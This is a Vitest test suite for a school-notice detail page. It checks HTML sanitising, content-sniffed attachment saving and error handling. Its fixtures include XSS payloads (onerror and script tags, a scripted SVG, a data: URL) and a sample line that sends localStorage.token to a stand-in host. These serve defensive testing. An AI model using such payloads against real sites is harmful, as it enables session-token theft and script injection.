import { describe, expect, it, vi } from 'vitest'
import { mountPage, ok, refused, scripted, signIn, useFakeTimers } from '@/testing'

const DETAIL = '/subpackages/notice/pages/notice-detail'
const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13])
const GET = 'GET /backlog/notice/getDetailById'

const notice = {
  noticeTitle: '关于放假的通知',
  noticeType: '教务',
  noticeIntroduction: '简介',
  creatDepartment: '学工部',
  creatName: '王老师',
  creatTime: '2024-03-08 09:05:00',
  contentText:
    '<p class="ql-align-center">居中</p><img src="https://img.invalid/a.png" onerror="alert(1)"><script>alert(2)</script>',
  contentUrl: [{ label: '请假审批', value: '/pages/menus/menus' }],
  noticeAnnex: [
    { id: 1, fileDesc: '放假安排.png', contentValue: 'https://files.invalid/a.png', fileType: 'image' },
    { id: 2, fileDesc: '放假安排.pdf', contentValue: 'https://files.invalid/a.pdf', fileType: 'pdf' },
  ],
}

async function open(reply: unknown = ok(notice)) {
  signIn()
  scripted.on(GET, reply)
  return mountPage(DETAIL, { noticeId: '42' }, { below: ['/pages/menus/menus'] })
}

describe('notice details', () => {
  it('asks for the notice of the route and draws the body safely, centred, pictures kept in the box', async () => {
    const m = await open()
    expect(scripted.last(GET)!.q('id')).toBe('42')
    const bodyEl = m.top().find('.notice-detail__body')
    const html = bodyEl.html()
    expect(html).not.toMatch(/onerror|<script/)
    expect(bodyEl.find('p').attributes('style')).toBe('text-align: center;')
    expect(bodyEl.find('img').attributes('style')).toBe('max-width:100%;height:auto')
    expect(m.top().find('.notice-detail__link').text()).toBe('跳转到请假审批')
    expect(m.top().find('.notice-detail__download').exists()).toBe(true)
  })

  it('shows neither links nor the download button when the notice has none', async () => {
    const m = await open(ok({ ...notice, contentUrl: null, noticeAnnex: [] }))
    expect(m.top().find('.notice-detail__link').exists()).toBe(false)
    expect(m.top().find('.notice-detail__download').exists()).toBe(false)
  })

  it('a notice that cannot be given: the toast, and back after 2000 ms', async () => {
    useFakeTimers(['setTimeout', 'clearTimeout'])
    const m = await open(refused('不存在'))
    expect(m.feedback.toasts()).toEqual(['获取通知详情失败！'])
    vi.advanceTimersByTime(1999)
    expect(m.navigations).toEqual([])
    vi.advanceTimersByTime(1)
    expect(m.navigations).toEqual([{ op: 'navigateBack', delta: 1 }])
  })

  it('does not go back once the page was left', async () => {
    useFakeTimers(['setTimeout', 'clearTimeout'])
    const m = await open(refused('不存在'))
    void m.stack.navigateBack(1)
    await m.settle()
    vi.advanceTimersByTime(2000)
    // only the test's own return
    expect(m.navigations).toEqual([{ op: 'navigateBack', delta: 1 }])
  })

  it('saves a picture to the album and opens a document in the viewer', async () => {
    scripted.on('GET /a.png', { status: 200, bytes: PNG, headers: { 'content-type': 'text/html' } })
    scripted.on('GET /a.pdf', { status: 200, text: '%PDF-1.4', headers: { 'content-type': 'text/html' } })
    const m = await open()
    const actions = () => document.querySelectorAll<HTMLButtonElement>('.files__action')
    await m.top().find('.notice-detail__download').trigger('click')
    await m.settle()
    actions()[0].click()
    await m.settle()
    expect(m.feedback.calls[0]).toMatchObject({ type: 'loading', title: '正在读取数据...', mask: true })
    // typed as what the bytes are, never as the server said
    expect(m.files.saved).toEqual([{ filePath: expect.any(String), type: 'image/png' }])
    expect(m.feedback.toasts()).toEqual(['保存成功'])
    actions()[1].click()
    await m.settle()
    expect(m.files.opened).toEqual([
      { filePath: expect.any(String), showMenu: true, type: 'application/pdf' },
    ])
  })

  it.each([
    [
      'a "picture" that is really a page',
      0,
      '<html><script>fetch("//x.invalid/?"+localStorage.token)</script>',
    ],
    [
      'a "picture" that is SVG with a script',
      0,
      '<svg xmlns="http://www.w3.org/2000/svg"><script>x()</script></svg>',
    ],
    ['a "picture" that is plain text', 0, 'just words'],
    ['a document that is a page', 1, '<!doctype html><p>登录已过期</p>'],
    ['a document that is unknown bytes', 1, new Uint8Array([0, 1, 2, 3, 0xfe])],
  ])('%s: "文件类型不支持", neither saved nor opened', async (_n, at, body) => {
    const reply = typeof body === 'string' ? { status: 200, text: body } : { status: 200, bytes: body }
    scripted.on('GET /a.png', { ...reply, headers: { 'content-type': 'image/png' } })
    scripted.on('GET /a.pdf', { ...reply, headers: { 'content-type': 'application/pdf' } })
    const m = await open()
    await m.top().find('.notice-detail__download').trigger('click')
    await m.settle()
    document.querySelectorAll<HTMLButtonElement>('.files__action')[at]!.click()
    await m.settle()
    expect(m.feedback.toasts()).toEqual(['文件类型不支持'])
    expect(m.feedback.current()?.kind).not.toBe('loading')
    expect(m.files.saved).toEqual([])
    expect(m.files.opened).toEqual([])
  })

  it('an attachment whose address is not http(s) is never fetched: "保存失败"', async () => {
    const m = await open(
      ok({
        ...notice,
        noticeAnnex: [{ id: 9, fileDesc: 'x', contentValue: 'data:text/html,<script>x()</script>' }],
      }),
    )
    await m.top().find('.notice-detail__download').trigger('click')
    await m.settle()
    document.querySelector<HTMLButtonElement>('.files__action')!.click()
    await m.settle()
    expect(scripted.count((r) => r.kind === 'download')).toBe(0)
    expect(m.feedback.toasts()).toEqual(['保存失败'])
    expect(m.files.opened).toEqual([])
  })

  it.each([
    ['another status', { status: 404, text: '' }, 0, '保存失败'],
    ['a failed download', 'transport', 0, '保存失败'],
    ['an error envelope in place of a picture', { code: 40000, message: '文件已过期' }, 0, '文件已过期'],
    ['an error envelope in place of a document', { code: '50000', message: '' }, 1, '保存失败'],
    [
      'an error status with an envelope',
      { status: 500, body: { code: 500, message: '服务异常' } },
      1,
      '服务异常',
    ],
  ])('%s is a failure, neither saved nor opened', async (_n, reply, at, text) => {
    const r = reply === 'transport' ? scripted.transportFailure() : (reply as object)
    scripted.on('GET /a.png', r)
    scripted.on('GET /a.pdf', r)
    const m = await open()
    await m.top().find('.notice-detail__download').trigger('click')
    await m.settle()
    document.querySelectorAll<HTMLButtonElement>('.files__action')[at]!.click()
    await m.settle()
    expect(m.feedback.calls.map((c) => c.type)).toEqual(['loading', 'hideLoading', 'toast'])
    expect(m.feedback.toasts()).toEqual([text])
    expect(m.files.saved).toEqual([])
    expect(m.files.opened).toEqual([])
  })
})
